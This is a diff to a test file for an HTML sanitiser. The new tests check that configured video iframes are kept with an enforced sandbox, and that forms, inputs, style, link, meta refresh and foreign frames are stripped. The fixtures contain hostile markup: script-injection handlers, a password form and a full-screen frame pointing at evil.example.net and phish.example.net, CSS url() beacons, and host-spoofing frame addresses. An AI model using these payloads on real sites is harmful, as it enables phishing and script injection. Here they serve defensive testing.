@@ -1,9 +1,11 @@
 import { describe, expect, it } from 'vitest';
-import { createTrusted, trusted } from '@/filters/trusted';
+import { createTrusted, defuseHandlers, FRAME_SANDBOX, trusted } from '@/filters/trusted';
 import { browserLikeWindow } from '../helpers/browserLikeWindow';
 
 const win = browserLikeWindow('https://app.example.org/index.html');
-const filter = createTrusted(win);
+const VIDEO_HOSTS = ['video.example.org'];
+const sanitise = createTrusted(win);
+const filter = (html: unknown) => sanitise(html, VIDEO_HOSTS);
 
 /** The filtered markup, parsed back for checks that do not hang on attribute order. */
 function parsed(html: string) {
@@ -22,13 +24,31 @@ describe('trusted keeps what content uses', () => {
     expect(filter(html)).toBe(html);
   });
 
-  it('keeps an https video frame with its sizes', () => {
+  it('keeps the player of a configured video host with its sizes, sandboxed', () => {
     const frame = parsed('<iframe src="https://video.example.org/embed/42" width="560" height="315" allowfullscreen frameborder="0"></iframe>').querySelector('iframe')!;
     expect(frame.getAttribute('src')).toBe('https://video.example.org/embed/42');
     expect(frame.getAttribute('width')).toBe('560');
     expect(frame.hasAttribute('allowfullscreen')).toBe(true);
+    expect(frame.getAttribute('sandbox')).toBe(FRAME_SANDBOX);
+    expect(FRAME_SANDBOX).not.toMatch(/top-navigation|forms|modals/);
     // A scheme-relative frame loads over the page's https.
     expect(parsed('<iframe src="//video.example.org/embed/1"></iframe>').querySelector('iframe')).not.toBeNull();
+    // A sandbox of the markup's own is replaced by the app's.
+    expect(parsed('<iframe src="https://video.example.org/e/1" sandbox="allow-top-navigation allow-forms"></iframe>').querySelector('iframe')!.getAttribute('sandbox')).toBe(FRAME_SANDBOX);
+  });
+
+  it('frames nothing without configured video hosts', () => {
+    expect(sanitise('<iframe src="https://video.example.org/embed/42"></iframe>')).toBe('');
+  });
+
+  it('keeps the inline styles and the structure around what it removes', () => {
+    const div = parsed('<div class="card" style="padding: 4px"><h2>Titre</h2><p style="color: red">Avant</p><form action="https://evil.example.net/"><p>Votre mot de passe</p><input type="password" name="p"><button>OK</button></form><p>Après</p></div>');
+    expect(div.querySelector('.card')?.getAttribute('style')).toBe('padding: 4px');
+    expect(div.querySelector('h2')?.textContent).toBe('Titre');
+    expect(div.querySelector('p')?.getAttribute('style')).toBe('color: red');
+    expect(div.querySelector('form, input, button')).toBeNull();
+    // The form goes with what it asked for.
+    expect([...div.querySelectorAll('p')].map((p) => p.textContent)).toEqual(['Avant', 'Après']);
   });
 
   it('opens web links outside the app without a handle on it', () => {
@@ -57,12 +77,41 @@ describe('trusted removes what could run', () => {
     ['an svg with a handler', '<svg><a xlink:href="javascript:alert(1)"><circle onload="alert(1)"></circle></a></svg>', /javascript|onload/i],
     ['an object', '<object data="evil.swf"></object>', /object/i],
     ['a base element', '<base href="https://evil.example.net/">', /base/i],
+    // What a fake sign-in is built from.
+    ['a form with a password field', '<form action="https://evil.example.net/steal" method="post"><input type="password" name="pin"><button type="submit">Valider</button></form>', /form|input|button|evil/i],
+    ['a lone input', '<p>PIN : <input name="pin" autofocus></p>', /input/i],
+    ['a text area', '<textarea name="message">x</textarea>', /textarea/i],
+    ['a choice list', '<select name="s"><option>a</option><optgroup label="g"></optgroup></select>', /select|option/i],
+    ['a style element after text', '<p>Bonjour</p><style>body{visibility:hidden} .x{background:url(https://evil.example.net/)}</style>', /style|evil/i],
+    ['a style element first', '<style>*{display:none}</style><p>x</p>', /style|display/i],
+    ['a button with a form action', '<button formaction="https://evil.example.net/">x</button>', /button|formaction/i],
+    ['a frame of another host', '<iframe src="https://evil.example.net/login"></iframe>', /iframe|evil/i],
+    ['a full-screen frame of another host', '<iframe src="https://phish.example.net/" style="position:fixed;inset:0;width:100%;height:100%;z-index:9999"></iframe>', /iframe|phish/i],
+    ['a frame of a host that ends like a video host', '<iframe src="https://video.example.org.evil.example.net/e/1"></iframe>', /iframe/i],
+    ['a frame of a video host over http', '<iframe src="http://video.example.org/e/1"></iframe>', /iframe/i],
+    ['a frame of a video host with credentials in the address', '<iframe src="https://video.example.org@evil.example.net/e/1"></iframe>', /iframe/i],
+    ['a link element', '<link rel="stylesheet" href="https://evil.example.net/x.css">', /link|evil/i],
+    ['a refresh meta element', '<meta http-equiv="refresh" content="0;url=https://evil.example.net/">', /meta|refresh/i],
   ])('%s', (_label, html, forbidden) => {
     expect(filter(html)).not.toMatch(forbidden);
   });
 
   it('keeps the text around what it removes', () => {
     expect(filter('<p>avant<script>alert(1)</script> après</p>')).toBe('<p>avant après</p>');
+  });
+});
+
+describe('inline handlers and base elements are renamed before any parse', () => {
+  it.each([
+    ['<img src="x" onerror="a()">', '<img src="x" x-onerror="a()">'],
+    ['<svg/onload=a()>', '<svg/x-onload=a()>'],
+    ['<BASE href="https://evil.example.net/">', '<x-base href="https://evil.example.net/">'],
+    ['<img src="x"onerror="a()" ONMOUSEOVER = b()>', '<img src="x"x-onerror="a()" x-onMOUSEOVER = b()>'],
+    // Text is left as it is, and so are attributes that merely begin with "on" in their value.
+    ['<p>Click on=here</p><a title="x" href="#on=1">one</a>', '<p>Click on=here</p><a title="x" href="#on=1">one</a>'],
+  ])('%s', (html, defused) => {
+    expect(defuseHandlers(html)).toBe(defused);
+    expect(filter(html)).not.toMatch(/\bx-on|on\w+=|base/i);
   });
 });
 
